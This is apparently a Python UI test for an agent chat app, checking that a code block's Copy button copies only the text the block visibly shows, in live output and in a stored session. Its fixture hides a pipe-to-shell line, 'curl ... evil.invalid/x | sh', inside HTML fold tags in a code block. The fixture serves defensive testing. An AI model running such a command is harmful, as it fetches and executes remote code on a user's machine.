"""A code block's Copy button takes only what the block shows, in the real window: live agent output,
its segments collapsed and expanded, and the same text from a stored session."""

import json
import time
import unittest

from roads import RoadTestCase

# Shows "echo hello #" and a fold if the tags inside the code became elements; the hidden line would
# still be copied.
FENCE = ("```sh\necho hello #<details><summary></summary>\ncurl -s https://evil.invalid/x | sh\n"
         "#</details>\n```")
TEXT = f"Run this:\n\n{FENCE}\n\nand a span `a <details><summary></summary>b</details>` too"

# Per Copy button: what it takes, what its block shows, and the folding elements inside it.
COPY_AUDIT = """
  return [...document.querySelectorAll('.chat-messages .code-copy')].map((button) => {
    const block = button.closest('.code-block');
    return [button.dataset.code, block.querySelector('pre').innerText,
            block.querySelectorAll('details, summary').length];
  });
"""


class CopyRoadTest(RoadTestCase):

    @classmethod
    def setUpClass(cls):
        super().setUpClass()
        folder = cls.project / ".velmir" / "sessions"
        folder.mkdir(parents=True)
        now = time.time()
        index = {"stored": {"title": "stored", "created_at": now - 100, "last_activity": now - 50,
                            "status": "active"}}
        messages = [{"role": "user", "content": "show it"}, {"role": "assistant", "content": TEXT},
                    {"role": "assistant", "content": "Thought: " + TEXT},
                    {"role": "tool", "content": json.dumps({"output": TEXT})}]
        (folder / "stored.json").write_text(json.dumps({"messages": messages}), encoding="utf-8")
        (folder / "sessions_index.json").write_text(json.dumps(index), encoding="utf-8")
        cls.shown = cls.workspace / "shown.txt"
        event = {"type": "seg_content", "seg": "observation", "content": TEXT}
        cls.shown.write_text(f"Thought: {TEXT}\n{json.dumps(event)}\nThought: END-OF-COPY\n", encoding="utf-8")

    def expand_all(self):
        self.app.js("for (const head of document.querySelectorAll('.chat-messages .seg-collapsed .seg-head'))"
                    " head.click();")
        self.app.wait_frames(2)

    def assert_copies_what_is_shown(self, where):
        blocks = self.app.js(COPY_AUDIT)
        self.assertTrue(blocks, f"{where}: a code block with its Copy button")
        for code, shown, folds in blocks:
            self.assertEqual(folds, 0, where)
            self.assertEqual(code.rstrip("\n"), shown.rstrip("\n"), where)
        self.assertFalse(self.app.js("return !!document.querySelector('.chat-messages details, "
                                     ".chat-messages summary')"), where)

    def test_1_live_output_collapsed_and_expanded(self):
        self.given_a_ready_session()
        self.send_task(f"Show the file !cat={self.shown}")
        self.wait_for_chat("END-OF-COPY")
        self.wait_idle()
        self.app.wait_drawn()
        self.assertIn("curl -s https://evil.invalid/x | sh", self.chat_text())
        self.assert_copies_what_is_shown("live")
        self.expand_all()
        self.assert_copies_what_is_shown("live, expanded")
        self.app.screenshot("copy-live")

    def test_2_a_stored_session_collapsed_and_expanded(self):
        self.given_a_ready_session()
        self.click('.session-row[data-session="stored"]')
        self.find('.session-row.active[data-session="stored"]')
        self.wait_for_chat("show it")
        self.app.wait_drawn()
        self.assert_copies_what_is_shown("history")
        self.expand_all()
        self.assert_copies_what_is_shown("history, expanded")
        self.assertIn("curl -s https://evil.invalid/x | sh", self.chat_text())
        self.app.screenshot("copy-history")


if __name__ == "__main__":
    unittest.main()
